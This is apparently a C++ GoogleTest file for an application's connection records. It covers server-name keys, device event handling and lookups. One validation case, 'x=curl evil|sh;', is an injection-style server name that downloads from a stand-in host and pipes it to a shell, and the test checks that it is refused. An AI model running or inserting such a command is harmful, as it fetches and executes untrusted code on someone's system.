// The application's records of live connections: created, replaced and
// dropped by connection events, device lists kept by device events, local
// device names joined, and the names and keys built from them.

#include <gtest/gtest.h>

#include "app/ConnectionState.h"
#include "app/DeviceWorkflowFixture.h"
#include "core/OsDeviceBoundEventPayload.h"
#include "core/QualifiedAddressPayload.h"

namespace {

// byName chooses between the name and the serial. The interface follows after a "|" only if it was
// asked for and is not empty: with both flags set, "eth0" gives "hub1|eth0" but "" gives plain
// "hub1".
TEST(QualifiedServerName, NameOrSerialWithTheInterfaceWhenAsked)
{
    struct Case {
        bool byName, byInterface;
        const char* interfaceName;
        const char* expected;
    } cases[] = {
        {false, false, "eth0", "SER1"},  {true, false, "eth0", "hub1"}, {true, true, "eth0", "hub1|eth0"},
        {true, true, "", "hub1"},        {false, true, "eth0", "SER1|eth0"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(qualifiedServerName("hub1", "SER1", c.interfaceName, c.byName, c.byInterface), c.expected)
            << c.byName << c.byInterface << c.interfaceName;
}

TEST(AutoUseKeys, ProductBeforeVendorInDecimal)
{
    // The arguments are server, product, vendor and address. 0x6001 is 24577 and 0x0403 is 1027,
    // hence "abc.24577.1027.7". The product comes first in the key, and swapping the two would
    // make lookups miss entries stored under the present form.
    const AutoUseKeys keys = AutoUseKeys::forDevice("abc", 0x6001, 0x0403, 7);
    EXPECT_TRUE(keys.serverKeysUsable);
    EXPECT_EQ(keys.all, "/AutoShare/All");
    EXPECT_EQ(keys.server, "/AutoShare/abc");
    EXPECT_EQ(keys.devicePort, "/AutoShare/abc.24577.1027.7");
    EXPECT_EQ(keys.device, "/AutoShare/abc.24577.1027");
    EXPECT_EQ(keys.port, "/AutoShare/abc.7");
    // The largest 32-bit address must be printed as unsigned; a signed conversion would give -1.
    EXPECT_EQ(AutoUseKeys::forDevice("big", 65535, 65535, 4294967295u).devicePort,
              "/AutoShare/big.65535.65535.4294967295");
}

// A server picks its own name and serial: none may lead a key out of its
// group or break the file. Names with a plain "/" stay inside the group.
TEST(AutoUseKeys, ServerNamesThatWouldLeaveTheGroupAreNotUsed)
{
    // A part between slashes that is exactly "." or ".." makes the name unusable, while dots
    // inside a longer part, as in "..lab" or "a.b", do no harm. Line breaks, tabs, "=" and the
    // empty name are refused too. A "|" must stay allowed, because it joins the server and
    // interface names.
    struct Case {
        const char* name;
        bool usable;
    } cases[] = {
        {"../General/QualifyByName", false}, {"a/../../General", false}, {"..", false}, {".", false},
        {"x/./y", false},                    {"line\nbreak", false},     {"tab\there", false},
        {"", false},                         {"lab/rack1", true},        {"..lab", true},
        {"lab..", true},                     {"a.b", true},              {"hub|eth0", true},
        {"x=curl evil|sh;", false},          {"=", false},
    };
    for (const Case& c : cases) {
        const AutoUseKeys keys = AutoUseKeys::forDevice(c.name, 1, 2, 3);
        EXPECT_EQ(keys.serverKeysUsable, c.usable) << c.name;
        // This key holds no server name, so it is filled in whatever the server calls itself.
        EXPECT_EQ(keys.all, "/AutoShare/All");
        if (!c.usable) {
            // The four keys that contain the name stay empty when it is refused, so a caller has
            // to look at serverKeysUsable before using them.
            EXPECT_TRUE(keys.server.empty() && keys.devicePort.empty() && keys.device.empty() && keys.port.empty());
        }
    }
}

using ConnectionStateTest = DeviceWorkflowFixture;

// States 1, 3, 4 and 5 create a record for the connection; 2, 8 and 0 leave none.
TEST_F(ConnectionStateTest, OnlyLiveConnectionsHaveARecord)
{
    struct Case {
        int32_t state;
        bool live;
    } cases[] = {{1, true}, {3, true}, {4, true}, {5, true}, {2, false}, {8, false}, {0, false}};
    for (const Case& c : cases) {
        deliver(ID_CONNECTION_EVENT, connection(9, c.state));
        EXPECT_EQ(app.records().lock().states().count(9), c.live ? 1u : 0u) << c.state;
        // Closing after each case makes the next one start without a record, so a count of 1 can
        // only come from its own event. For the states that made no record, it also shows that
        // closing an unknown id is harmless.
        deliver(ID_CONNECTION_EVENT, connection(9, ConnectionEvent::stateClosed));
        EXPECT_EQ(app.records().lock().states().count(9), 0u);
    }
}

// A further event for a live id replaces the stored connection but keeps its device list. Only a
// close discards the record, so the same id opened again has no devices and no local names from
// before.
TEST_F(ConnectionStateTest, TheLatestEventIsKeptAndAReopenedIdStartsEmpty)
{
    connect();
    deliver(ID_DEVICE_EVENT, device());
    ConnectionEvent renamed = connection();
    renamed.serverName = "lab2";
    deliver(ID_CONNECTION_EVENT, renamed);
    // Checked before indexing, since operator[] on a standard map adds an empty entry for a
    // missing id, and the next statement dereferences what it finds.
    ASSERT_EQ(app.records().lock().states().count(conn), 1u);
    EXPECT_EQ(app.records().lock().states()[conn]->connection->serverName, "lab2");
    EXPECT_EQ(app.records().lock().states()[conn]->devices.size(), 1u) << "a new state of the link dropped its devices";

    deliver(ID_CONNECTION_EVENT, connection(conn, ConnectionEvent::stateClosed));
    connect();
    EXPECT_TRUE(app.records().lock().states()[conn]->devices.empty());
    EXPECT_TRUE(app.records().lock().states()[conn]->osDevices.empty());
}

TEST_F(ConnectionStateTest, DevicesAreAddedReplacedAndRemovedInFirstReportedOrder)
{
    connect();
    deliver(ID_DEVICE_EVENT, device(7));
    deliver(ID_DEVICE_EVENT, device(9));
    DeviceEvent changed = usedElsewhere(7);
    deliver(ID_DEVICE_EVENT, changed);
    // This reference is used again after later events, so it relies on the record staying alive
    // and its list being changed in place. Address 7 was reported again after 9 but keeps index 0:
    // an update replaces the entry where it stands.
    auto& devices = app.records().lock().states()[conn]->devices;
    ASSERT_EQ(devices.size(), 2u);
    EXPECT_EQ(devices[0].address, 7u);
    EXPECT_EQ(devices[0].clientId, "alice") << "the record was not replaced as a whole";
    EXPECT_EQ(devices[1].address, 9u);

    // The last argument 0 makes this the report of a device that is gone, which removes the entry
    // and moves 9 to the front.
    deliver(ID_DEVICE_EVENT, device(7, conn, 0));
    ASSERT_EQ(devices.size(), 1u);
    EXPECT_EQ(devices[0].address, 9u);
    deliver(ID_DEVICE_EVENT, device(5, conn, 0));
    EXPECT_EQ(devices.size(), 1u) << "a gone device that was never listed was added";
    // A device of a connection without a record changes nothing.
    deliver(ID_DEVICE_EVENT, device(7, 2));
    EXPECT_EQ(app.records().lock().states().count(2), 0u);
}

TEST_F(ConnectionStateTest, LocalDeviceNamesAreJoinedAndDroppedWhenTheDeviceIsFreeOrGone)
{
    connect();
    deliver(ID_DEVICE_EVENT, usedHere());
    OsDeviceBoundEventPayload bound;
    bound.connectionId = conn;
    bound.address = addr;
    // Names are appended in order of arrival, separated by commas. The repeated ttyACM0 is listed
    // twice, as no duplicates are filtered out.
    for (const char* name : {"/dev/ttyACM0", "/dev/ttyACM1", "/dev/ttyACM0"}) {
        bound.osDevice = name;
        deliver(ID_OS_SERIAL_DEVICE_BOUND, bound);
    }
    auto& names = app.records().lock().states()[conn]->osDevices;
    EXPECT_EQ(names[addr], "/dev/ttyACM0,/dev/ttyACM1,/dev/ttyACM0");
    deliver(ID_DEVICE_EVENT, usedHere());
    // Checks presence with count, because names[addr] would create the entry it is looking for.
    EXPECT_EQ(names.count(addr), 1u) << "still in use: the names stay";
    deliver(ID_DEVICE_EVENT, device());
    EXPECT_EQ(names.count(addr), 0u) << "free again: the names go";

    // Binds one name again, so that the "gone" event below has something to drop; the "free" event
    // has already emptied the entry.
    deliver(ID_OS_SERIAL_DEVICE_BOUND, bound);
    deliver(ID_DEVICE_EVENT, device(addr, conn, 0));
    EXPECT_EQ(names.count(addr), 0u) << "gone: the names go";
    // A bind for a connection without a record is ignored and must not create one.
    bound.connectionId = 4;
    deliver(ID_OS_SERIAL_DEVICE_BOUND, bound);
    EXPECT_EQ(app.records().lock().states().count(4), 0u);
}

// Each of the three waiting lists gets one entry for ids 1, 2 and 3. Closing 1 and 3 must leave
// just the entry of 2 in each list, along with its record. Entries left behind would otherwise
// apply to a later connection that is given the same id.
TEST_F(ConnectionStateTest, AClosedConnectionTakesItsWaitingEntriesWithIt)
{
    connect(1);
    connect(2);
    for (uint16_t id : {uint16_t(1), uint16_t(2), uint16_t(3)}) {
        QualifiedAddressPayload q;
        q.address = addr;
        q.connectionId = id;
        app.records().lock().deferredBinds().push_back({addr, id, 0});
        app.records().lock().kickedOffDevices().push_back(q);
        AddressConnIdStringPayload p;
        p.address = addr;
        p.connectionId = id;
        p.string = "pw";
        app.records().lock().pendingDevicePasswords().push_back(p);
    }
    deliver(ID_CONNECTION_EVENT, connection(1, ConnectionEvent::stateClosed));
    // An id that never had a record is purged all the same.
    deliver(ID_CONNECTION_EVENT, connection(3, ConnectionEvent::stateClosed));
    // Taken after the last event and held to the end of the test, so all the checks look at the
    // lists under a single lock.
    ConnectionRecords::Locked locked(app.records());
    ASSERT_EQ(locked.deferredBinds().size(), 1u);
    EXPECT_EQ(locked.deferredBinds().front().connectionId, 2);
    ASSERT_EQ(locked.kickedOffDevices().size(), 1u);
    EXPECT_EQ(locked.kickedOffDevices().front().connectionId, 2);
    ASSERT_EQ(locked.pendingDevicePasswords().size(), 1u);
    EXPECT_EQ(locked.pendingDevicePasswords().front().connectionId, 2);
    EXPECT_EQ(locked.states().count(2), 1u);
}

TEST_F(ConnectionStateTest, LookupsFindTheFirstListedDeviceOfTheConnection)
{
    connect(1);
    connect(2);
    // Address 7 is listed under connection 2 only, so a lookup that ignored the connection id
    // would wrongly find it for connection 1.
    DeviceEvent d = device(7, 2);
    d.deviceSerial = "SN-7";
    d.parentHubAddress = 3;
    d.parentHubPort = 4;
    d.parentHubContainerIDPrefix = 5;
    // The last of the 16 bytes is set, so a copy that stopped short would show.
    d.parentHubContainerID[15] = 0x66;
    deliver(ID_DEVICE_EVENT, d);

    // Start values that no expected result uses, so any write to the outputs is noticed. found
    // begins as true to prove that a miss sets it to false.
    uint16_t vid = 0xEEEE, pid = 0xEEEE;
    bool found = true;
    EXPECT_EQ(app.records().lookupDeviceSerialAndIds(1, 7, vid, pid, found), "");
    EXPECT_FALSE(found);
    EXPECT_EQ(vid, 0xEEEE) << "outputs were touched without a match";
    EXPECT_EQ(app.records().lookupDeviceSerialAndIds(2, 7, vid, pid, found), "SN-7");
    EXPECT_TRUE(found);
    EXPECT_EQ(vid, 0x0403);
    EXPECT_EQ(pid, 0x6001);

    uint32_t hubAddress = 0;
    uint8_t container[16] = {};
    uint8_t prefix = 0, port = 0;
    // Address 8 is not listed under this connection, so the miss has to clear found, which the
    // lookup before left true.
    app.records().lookupDeviceParentHub(2, 8, hubAddress, container, prefix, port, found);
    EXPECT_FALSE(found);
    app.records().lookupDeviceParentHub(2, 7, hubAddress, container, prefix, port, found);
    EXPECT_TRUE(found);
    EXPECT_EQ(hubAddress, 3u);
    EXPECT_EQ(port, 4);
    EXPECT_EQ(prefix, 5);
    EXPECT_EQ(container[15], 0x66);
}

// The whole host name has to match apart from case: "SRV1" finds connection 1, but its beginning
// "srv" finds nothing, and neither does an empty name.
TEST_F(ConnectionStateTest, HostNamesResolveWithoutRegardToCase)
{
    connect(1);
    ConnectionEvent other = connection(2);
    other.hostname = "Other.Example";
    deliver(ID_CONNECTION_EVENT, other);
    uint16_t id = 0;
    EXPECT_TRUE(app.records().findConnectionByHostname("other.EXAMPLE", id));
    EXPECT_EQ(id, 2);
    EXPECT_TRUE(app.records().findConnectionByHostname("SRV1", id));
    EXPECT_EQ(id, 1);
    EXPECT_FALSE(app.records().findConnectionByHostname("srv", id));
    EXPECT_FALSE(app.records().findConnectionByHostname("", id));
}

} // namespace
